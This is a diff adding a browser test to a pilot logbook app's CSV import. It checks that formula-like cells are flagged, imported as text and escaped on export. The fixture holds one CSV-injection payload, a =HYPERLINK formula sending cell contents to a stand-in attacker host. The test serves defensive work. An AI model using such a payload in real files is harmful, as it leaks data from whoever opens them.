@@ -68,6 +68,14 @@ describe('logbook import and reports', () => {
     expect(await page.$(`${IMPORT} .finish_import`)).toBeNull();
     expect(await page.$(`${IMPORT} .csv_preview`)).toBeNull();
     expect(await stored()).toBe(0);
+    // cells that a spreadsheet would run: imported as text, and the preview names their rows
+    await pick('formulas.csv', ['Date,From,To,Total Time,Remarks', '2026-04-01,KPAO,KSQL,1.0,=HYPERLINK("http://attacker.example/?"&A1;"Click")', '2026-04-02,KPAO,KSQL,1.0,fine', '2026-04-03,@KPAO,KSQL,1.0,+1'].join('\r\n'));
+    await page.waitForFunction(() => [...document.querySelectorAll('.pilot_lb_import_csv .csv_warning')].some((w) => w.textContent?.includes('formula')));
+    expect(await page.$$eval(`${IMPORT} .csv_warning`, (w) => w.map((x) => x.textContent))).toContain(
+      "3 cells start with =, +, -, @, a tab or a carriage return, which a spreadsheet may run as a formula (rows 2, 4). They are imported as plain text, and the CSV export writes them with a leading '.",
+    );
+    await page.waitForTimeout(300);
+    await screenshot(page, 'logbook_import_formulas');
 
     // 1,005 flights: five rows shown, the rest counted; the days stay their days in New York
     await pick('logbook.csv', logbookCsv(1005));
